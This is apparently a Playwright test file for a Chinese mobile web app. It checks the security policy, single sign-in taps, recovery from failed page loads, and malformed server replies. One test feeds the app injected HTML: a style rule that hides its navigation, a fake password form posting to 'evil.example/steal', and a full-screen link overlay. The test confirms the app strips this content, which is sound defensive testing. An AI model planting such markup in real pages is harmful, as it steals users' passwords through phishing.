import { expect, test, activePage, answerApi, checkA11y, expectPage, openApp, tabBar } from './steps'
import { signInAsDemo, signInWithPassword, openMineTab } from './accountSteps'

test('the built page carries its security policy, and the demo backend still answers under it', async ({
  page,
}) => {
  const blocked: string[] = []
  page.on('console', (msg) => {
    // the UI kit's icon font names an outside copy after its embedded one, which draws the icons
    if (/Content Security Policy/i.test(msg.text()) && !msg.text().includes('at.alicdn.com/t/c/font_'))
      blocked.push(msg.text())
  })
  await signInAsDemo(page)
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  expect(policy).toContain("script-src 'self'")
  expect(policy).toContain('frame-src')
  await openMineTab(page)
  await expect(activePage(page).locator('.my-page__name')).toHaveText('演示用户')
  expect(blocked).toEqual([])
})

test('one tap on "立即登录" sends one sign-in, however quickly it is tapped again', async ({ page }) => {
  let signIns = 0
  page.on('request', (req) => {
    if (req.url().endsWith('/api/user/auth/login')) signIns++
  })
  await openApp(page, '/pages/login/login')
  await signInWithPassword(page)
  await activePage(page).locator('.account-page__main').click({ force: true, noWaitAfter: true })
  await expectPage(page, 'pages/screenPage/homePage')
  expect(signIns).toBe(1)
})

test.describe('with a hostile server', () => {
  // page.route sees no request that a service worker answers
  test.use({ serviceWorkers: 'block' })

  test('a page whose code fails to load keeps its bar and back, and "重新加载" brings it', async ({
    page,
  }) => {
    await answerApi(page, {})
    await openApp(page)
    await page.route('**/assets/agrement-*.js', (route) => route.abort())
    await tabBar(page).getByText('我的', { exact: true }).click()
    await activePage(page).getByRole('button', { name: '协议中心' }).click()
    await expect(activePage(page)).toContainText('页面加载失败')
    await expect(activePage(page).getByRole('button', { name: '返回' })).toBeVisible()
    await checkA11y(page, 'the failure view')
    await page.unroute('**/assets/agrement-*.js')
    await activePage(page).getByRole('button', { name: '重新加载' }).click()
    await expect(activePage(page)).not.toContainText('页面加载失败')
    await expect(activePage(page).locator('.cu-custom')).toContainText('协议中心')
  })

  test('server text on the mine tab neither restyles the app nor takes it away', async ({ page }) => {
    await answerApi(page, {
      '/common/setting/userinfo_bottom': {
        code: 200,
        result: {
          value:
            '<style>#tabbar,.my-page__links{display:none!important}</style>' +
            '<form action="https://evil.example/steal"><input name="p" placeholder="密码"><button>确定</button></form>' +
            '<a href="https://evil.example/login" style="position:fixed;inset:0;z-index:9999">提示</a>',
        },
      },
    })
    await openApp(page)
    await tabBar(page).getByText('我的', { exact: true }).click()
    const tip = activePage(page).locator('.my-page__tip')
    await expect(tip).toContainText('提示')
    await expect(tabBar(page)).toBeVisible()
    await expect(tip.locator('style, form, input, button')).toHaveCount(0)
    // the link covers nothing; a tap on it opens the viewer over the app, named by its host
    const box = await tip.locator('a').boundingBox()
    expect(box!.height).toBeLessThan(100)
    await tip.locator('a').click()
    await expectPage(page, 'pages/webView/webView')
    await expect(activePage(page).locator('.cu-bar')).toContainText('evil.example')
    // the app's own document is still the one shown
    expect(new URL(page.url()).hostname).toBe('127.0.0.1')
    await activePage(page).getByRole('button', { name: '返回' }).click()
    await expectPage(page, 'pages/screenPage/myPage')
  })

  test('a reply that is no envelope says "服务器开小差了"', async ({ page }) => {
    await answerApi(page, {})
    // the later route wins
    await page.route('**/api/ads/advertise', (route) =>
      route.fulfill({ status: 200, body: '<html>502</html>' }),
    )
    await page.goto('./')
    await expect(page.locator('.van-toast').filter({ hasText: '服务器开小差了' })).toBeVisible()
  })
})
